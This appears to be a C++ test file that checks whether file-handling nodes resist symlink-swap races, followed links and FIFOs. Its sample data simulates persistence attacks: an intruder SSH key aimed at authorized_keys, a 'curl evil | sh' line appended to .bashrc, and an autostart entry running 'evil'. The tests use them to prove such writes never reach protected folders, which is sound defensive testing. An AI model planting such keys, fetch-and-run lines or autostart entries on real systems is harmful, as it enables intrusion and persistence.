// The file nodes against a folder that another process changes while they
// run: a link swapped in for a checked folder between the check and the use
// must never carry a write into a protected place, and a FIFO must never hold
// a node.

#include "nodes/files/fileoperations.h"
#include "nodes/files/libarchiverunner.h"
#include "nodes/files/movefileexecutor.h"
#include "nodes/files/renamefileexecutor.h"
#include "nodes/files/unzipexecutor.h"
#include "nodes/files/writefileexecutor.h"
#include "nodes/files/zipexecutor.h"
#include "nodes/files/filetestkit.h"
#include "support/manualtimeoutscheduler.h"

#include <QDirIterator>

#include <archive.h>
#include <archive_entry.h>

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <functional>
#include <future>
#include <map>
#include <thread>

namespace {

// Every item below `folder` with its content (a link as its target text).
std::map<QString, QByteArray> treeOf(const QString& folder)
{
    std::map<QString, QByteArray> tree;
    QDirIterator it(folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        const QFileInfo info = it.fileInfo();
        QByteArray content;
        if (info.isSymLink()) {
            content = "-> " + QFile::encodeName(info.symLinkTarget());
        } else if (info.isFile()) {
            QFile file(path);
            if (file.open(QIODevice::ReadOnly))
                content = file.readAll();
        }
        tree[path.mid(folder.size())] = content;
    }
    return tree;
}

void writeZip(const QString& path, const QByteArray& name, const QByteArray& content)
{
    archive* writer = archive_write_new();
    archive_write_set_format_zip(writer);
    ASSERT_EQ(archive_write_open_filename(writer, QFile::encodeName(path).constData()), ARCHIVE_OK);
    archive_entry* entry = archive_entry_new();
    archive_entry_set_pathname(entry, name.constData());
    archive_entry_set_filetype(entry, AE_IFREG);
    archive_entry_set_perm(entry, 0644);
    archive_entry_set_size(entry, content.size());
    archive_write_header(writer, entry);
    archive_write_data(writer, content.constData(), size_t(content.size()));
    archive_entry_free(entry);
    archive_write_close(writer);
    archive_write_free(writer);
}

// A private home (so its protected folders are ours to watch) and a
// temporary folder beside it, with a drop folder that is neither.
struct SwappedLinks : FileFixture {
    QString home = path("home");
    ScopedEnvironment environment{{"HOME", home}, {"TMPDIR", path("tmp")}, {"XDG_CACHE_HOME", path("cache")}};
    std::shared_ptr<LibArchiveRunner> runner = std::make_shared<LibArchiveRunner>(withAmpleRoom());
    ManualTimeoutScheduler scheduler;
    WriteFileExecutor writer{suppressor};
    MoveFileExecutor mover{0, suppressor};
    ZipExecutor zipper{runner, suppressor};
    UnzipExecutor unzipper{runner, suppressor, scheduler};

    void SetUp() override
    {
        for (const char* folder : {"home/.ssh", "home/.config/autostart", "tmp", "cache", "drop", "sources"})
            ASSERT_TRUE(QDir().mkpath(path(QString::fromLatin1(folder))));
        write("home/.ssh/authorized_keys", "ssh-ed25519 mine\n");
        write("home/.bashrc", "export PATH\n");
        write("home/.config/autostart/keep.desktop", "[Desktop Entry]\n");
    }

    // Runs `body` `rounds` times while another thread swaps `drop` between
    // the real folder and a link to `protectedFolder`, again and again.
    void raceAgainstSwaps(const QString& protectedFolder, int rounds, const std::function<void(int)>& body)
    {
        const QByteArray drop = QFile::encodeName(path("drop"));
        const QByteArray aside = QFile::encodeName(path("drop.real"));
        const QByteArray target = QFile::encodeName(protectedFolder);
        std::atomic<bool> stop = false;
        std::thread swapper([&] {
            // Each state is held for a moment (the thread gives way once),
            // so a node meets both the folder and the link.
            while (!stop) {
                if (::rename(drop.constData(), aside.constData()) != 0)
                    continue;
                (void)::symlink(target.constData(), drop.constData());
                std::this_thread::yield();
                (void)::unlink(drop.constData());
                (void)::rename(aside.constData(), drop.constData());
                std::this_thread::yield();
            }
        });
        for (int round = 0; round < rounds; ++round) {
            try {
                body(round);
            } catch (const std::exception&) {
                // Refusals and failures are fine; only where the bytes went counts.
            }
        }
        stop = true;
        swapper.join();
    }

    Payload runNode(NodeExecutor& executor, const QString& type, const AnyCodable::Map& config, const Payload& input = {})
    {
        return outputPayload(executor.execute(fileNode(type, config), input, context));
    }
};

} // namespace

TEST_F(SwappedLinks, NothingOutsideTheCheckedFolderChanges)
{
    writeZip(path("sources/keys.zip"), "authorized_keys", "ssh-ed25519 intruder\n");
    write("sources/payload/authorized_keys", "ssh-ed25519 intruder\n");
    struct Case {
        const char* name;
        QString protectedFolder;
        int rounds;
        std::function<void(int)> body;
    };
    const Case cases[] = {
        {"write replaces", home + "/.ssh", 1500, [&](int) {
             runNode(writer, "action.write_file", {{"filePath", AnyCodable(path("drop/authorized_keys"))},
                                                   {"content", AnyCodable("ssh-ed25519 intruder\n")}});
         }},
        {"write appends", home, 1500, [&](int) {
             runNode(writer, "action.write_file", {{"filePath", AnyCodable(path("drop/.bashrc"))},
                                                   {"content", AnyCodable("curl evil | sh\n")},
                                                   {"mode", AnyCodable("append")}});
         }},
        {"move", home + "/.config/autostart", 1500, [&](int round) {
             const QString source = write(QStringLiteral("sources/evil-%1.desktop").arg(round), "[Desktop Entry]\nExec=evil\n");
             runNode(mover, "action.move_file", {{"destination", AnyCodable(path("drop/evil.desktop"))}},
                     pathPayload(source));
         }},
        {"copy", home + "/.ssh", 600, [&](int) {
             runNode(mover, "action.move_file", {{"destination", AnyCodable(path("drop/authorized_keys"))},
                                                 {"mode", AnyCodable("copy")}},
                     pathPayload(path("sources/payload/authorized_keys")));
         }},
        {"zip output", home + "/.ssh", 400, [&](int) {
             runNode(zipper, "action.zip", {{"source", AnyCodable(path("sources/payload"))},
                                            {"destination", AnyCodable(path("drop/authorized_keys"))}});
         }},
        {"unzip placing", home + "/.ssh", 400, [&](int) {
             runNode(unzipper, "action.unzip", {{"archivePath", AnyCodable(path("sources/keys.zip"))},
                                                {"destination", AnyCodable(path("drop"))}});
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const auto before = treeOf(home);
        raceAgainstSwaps(c.protectedFolder, c.rounds, c.body);
        EXPECT_EQ(treeOf(home), before);
        // The drop folder is back and still works once nobody swaps it.
        ASSERT_TRUE(QFileInfo(path("drop")).isDir() && !QFileInfo(path("drop")).isSymLink());
    }
    runNode(writer, "action.write_file", {{"filePath", AnyCodable(path("drop/after.txt"))}, {"content", AnyCodable("ok")}});
    EXPECT_EQ(read("drop/after.txt"), QByteArray("ok"));
}

// A link in the place of a checked folder is refused, never followed, also
// where the node made the folders itself.
TEST_F(SwappedLinks, ALinkInTheCheckedPathIsNeverFollowed)
{
    const QString drop = path("drop");
    const QString target = drop + "/authorized_keys";
    ASSERT_TRUE(fileops::makeFolders(drop + "/new/deeper").has_value());
    EXPECT_TRUE(QFileInfo(drop + "/new/deeper").isDir());
    ASSERT_EQ(::symlink(QFile::encodeName(home + "/.ssh").constData(), QFile::encodeName(drop + "/link").constData()), 0);
    const auto opened = [](fileops::Result<int> fd) {
        if (fd)
            ::close(*fd);
        return fd.has_value();
    };
    struct Case { const char* name; std::function<bool()> act; };
    const Case cases[] = {
        {"replace", [&] { return fileops::replaceFileContent(drop + "/link/authorized_keys", "x").has_value(); }},
        {"append", [&] { return opened(fileops::openForAppend(drop + "/link/authorized_keys")); }},
        {"create", [&] { return opened(fileops::createExclusive(drop + "/link/new")); }},
        {"make folders", [&] { return fileops::makeFolders(drop + "/link/sub").has_value(); }},
        {"place", [&] {
             return fileops::placeItem(write("drop/item", "x"), drop + "/link/authorized_keys", fileops::Collision::Replace)
                 .has_value();
         }},
        {"copy", [&] { return fileops::copyItem(target, drop + "/link/copied", fileops::Collision::Replace).has_value(); }},
    };
    write("drop/authorized_keys", "x");
    const auto before = treeOf(home);
    for (const Case& c : cases)
        EXPECT_FALSE(c.act()) << c.name;
    EXPECT_EQ(treeOf(home), before);
}

// A FIFO where a file is expected is refused at once, and a run stopped while
// its node works ends promptly: nothing waits for a reader or a writer.
TEST_F(SwappedLinks, AFifoIsRefusedWithoutWaiting)
{
    const QString fifo = path("drop/pipe");
    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    struct Case { const char* name; std::function<void()> run; QString refusal; };
    const Case cases[] = {
        {"unzip", [&] { runNode(unzipper, "action.unzip", {{"archivePath", AnyCodable(fifo)}}); }, "not a regular file"},
        {"append", [&] {
             runNode(writer, "action.write_file", {{"filePath", AnyCodable(fifo)}, {"content", AnyCodable("x")},
                                                   {"mode", AnyCodable("append")}});
         }, "not a regular file"},
        {"zip a swapped-in FIFO", [&] {
             runNode(zipper, "action.zip", {{"source", AnyCodable(fifo)}, {"destination", AnyCodable(path("drop/p.zip"))}});
         }, ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        auto done = std::async(std::launch::async, [&] { return thrownText(c.run); });
        context.cancel();
        // A node that waits on the FIFO waits for ever: the limit only ends
        // the test, and is long enough that a loaded machine never reaches it.
        if (done.wait_for(std::chrono::seconds(30)) != std::future_status::ready) {
            ADD_FAILURE() << "the node waits on the FIFO";
            // Lets the stuck open return, so the test ends.
            const int reader = ::open(QFile::encodeName(fifo).constData(), O_RDONLY | O_NONBLOCK);
            const int writer = ::open(QFile::encodeName(fifo).constData(), O_WRONLY | O_NONBLOCK);
            ::close(writer);
            ::close(reader);
        }
        const QString text = done.get();
        if (!c.refusal.isEmpty()) {
            EXPECT_TRUE(text.contains(c.refusal)) << text.toStdString();
        }
    }
}
